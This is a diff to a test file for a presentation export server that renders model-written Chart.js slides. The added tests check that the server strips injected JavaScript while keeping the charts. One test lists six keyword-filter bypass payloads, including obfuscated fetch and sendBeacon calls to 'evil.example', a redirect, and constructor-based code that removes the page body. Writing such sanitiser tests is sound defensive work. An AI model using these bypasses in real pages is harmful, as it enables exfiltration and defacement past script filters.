@@ -36,6 +36,10 @@ FORMS = [
     ("chart defaults", "Chart.defaults.font.family = 'Inter';\nChart.defaults.color = '#334155';\nnew Chart(document.getElementById('{id}'), " + CONFIG + ");"),
     ("a test that the canvas was found", "(function () { const el = document.getElementById('{id}'); if (!el) return; new Chart(el, " + CONFIG + "); })();"),
     ("try around the chart", "try { new Chart(document.getElementById('{id}'), " + CONFIG + "); } catch (e) { console.error(e); }"),
+    # Data is data, whatever its words: a list of feared words in the page would drop this chart.
+    ("texts holding the words of calls", "new Chart(document.getElementById('{id}'), {type: 'bar', data: {labels: "
+     "['Eval (pilot)', 'fetch(ed) units', 'new Function(al) teams'], datasets: [{label: 'document.cookie policy; "
+     "window.open( rate; import(ed)', data: [60, 80, 100], backgroundColor: '#e11d48'}]}, options: " + OPTIONS + "});"),
 ]
 
 
@@ -124,6 +128,32 @@ def test_a_seven_slide_smart_deck_of_chart_forms_completes(export_server, fake):
     pdf = r.json()["path"]
     for page in range(2, 8):
         assert bar_pixels(pdf, page) > 3000, f"page {page} draws no bars"
+
+
+def test_code_beside_the_chart_never_reaches_the_page_and_the_chart_stays(export_server, fake):
+    # The bypasses of a list of forbidden words, as a Smart deck's model writes them: the server
+    # keeps each chart and leaves the rest out, and the runner draws the page as stored.
+    bypasses = ["self['fet'+'ch']('//evil.example')", "(0,fetch)('//evil.example')",
+                "navigator['sendBeacon']('//evil.example', 1)", "location.href='//evil.example'",
+                "setTimeout('document.body.remove()')", "[].constructor.constructor('document.body.remove()')()"]
+    s = export_server
+    title = ('<section data-slide-type="title" class="' + CANVAS + ' bg-white"><div class="flex h-full flex-col '
+             'justify-center p-16"><h1 class="text-6xl font-bold text-slate-900">Guarded shares</h1></div></section>')
+    slides = [chart_slide(n + 1, "new Chart(document.getElementById('{id}'), " + CONFIG + "); " + code)
+              for n, code in enumerate(bypasses)]
+    text = "<!-- PRESENTATION_TITLE: Guarded -->\n" + f"<!-- SLIDE_START -->\n{title}\n<!-- SLIDE_END -->\n" + "".join(
+        f"<!-- SLIDE_START -->\n{html}\n<!-- SLIDE_END -->\n" for html in slides)
+    fake.script(answer(text, seed=33))
+    r = s.post(SMART, json={"content": "Guarded", "n_slides": 7, "export_as": "pdf"}, timeout=300)
+    assert r.status_code == 200, r.text
+    stored = stored_slides(s, r.json()["presentation_id"])
+    assert len(stored) == 7
+    scripts = " ".join(slide["html"] for slide in stored)
+    for word in ("fet'", "(0,fetch)", "sendBeacon", "location", "setTimeout", "constructor", "evil.example"):
+        assert word not in scripts, word
+    pdf = r.json()["path"]
+    for page in range(2, 8):
+        assert bar_pixels(pdf, page) > 3000, f"page {page}: {bypasses[page - 2]} cost the chart"
 
 
 def test_a_refused_script_tells_the_model_what_and_why(export_server, fake):
